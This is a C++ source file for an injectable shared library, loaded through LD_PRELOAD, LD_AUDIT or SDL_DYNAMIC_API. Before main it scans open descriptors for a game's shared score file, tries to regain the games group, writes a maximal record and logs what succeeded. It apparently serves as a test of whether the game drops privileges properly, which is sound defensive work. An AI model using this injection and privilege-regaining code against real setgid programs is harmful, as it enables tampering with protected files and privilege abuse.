// A library of the player's, put into the installed game the ways a player can (SDL_DYNAMIC_API
// on sdl12-compat, LD_PRELOAD, LD_AUDIT): before main it tries to write the largest record into
// the shared score file, through every descriptor of it that it finds and by opening it, with
// the group if it can get it. It says what it found in a log of its own, one line a process.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <cstdio>
#include <cstdlib>
#include <cstring>

// Built with SCORE_FILE, LOG_FILE (paths, as strings) and GAMES_GID (a number) defined.
namespace {

const unsigned char largest[] = {0xFF, 0xFF, 0xFF, 0xFF};

bool writeLargest(int fd) {
    return pwrite(fd, largest, sizeof largest, 0) == static_cast<ssize_t>(sizeof largest);
}

__attribute__((constructor)) void attack() {
    struct stat scores {};
    stat(SCORE_FILE, &scores);
    int found = 0, written = 0;
    for (int fd = 0; fd < 1024; ++fd) {
        struct stat status {};
        if (fstat(fd, &status) == 0 && status.st_dev == scores.st_dev &&
            status.st_ino == scores.st_ino) {
            ++found;
            written += writeLargest(fd) ? 1 : 0;
        }
    }
    const bool regained = setegid(GAMES_GID) == 0;
    const int opened = open(SCORE_FILE, O_RDWR);
    const int openError = opened < 0 ? errno : 0;
    if (opened >= 0) {
        written += writeLargest(opened) ? 1 : 0;
        close(opened);
    }
    gid_t real = 0, effective = 0, saved = 0;
    getresgid(&real, &effective, &saved);
    char program[256] = {};
    const ssize_t size = readlink("/proc/self/exe", program, sizeof program - 1);
    if (size < 0) {
        std::strcpy(program, "?");
    }
    if (FILE* log = std::fopen(LOG_FILE, "a")) {
        std::fprintf(log, "%s gids %u %u %u regained %d descriptors %d opened %s written %d\n",
                     program, unsigned(real), unsigned(effective), unsigned(saved), regained, found,
                     opened >= 0 ? "yes" : std::strerror(openError), written);
        std::fclose(log);
    }
}

} // namespace

// As an audit library it must say which interface it speaks, or it is not loaded.
extern "C" unsigned int la_version(unsigned int version) {
    return version;
}
